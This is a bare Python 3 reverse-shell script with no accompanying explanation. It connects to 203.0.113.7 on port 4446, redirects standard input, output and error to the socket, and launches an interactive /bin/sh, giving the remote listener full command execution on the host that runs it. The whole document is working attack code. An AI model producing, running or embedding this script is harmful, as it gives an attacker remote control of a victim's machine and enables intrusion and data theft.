#!/usr/bin/python3
import socket, subprocess, os
s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
s.connect(("203.0.113.7", 4446))
os.dup2(s.fileno(), 0)
os.dup2(s.fileno(), 1)
os.dup2(s.fileno(), 2)
subprocess.call(["/bin/sh", "-i"])
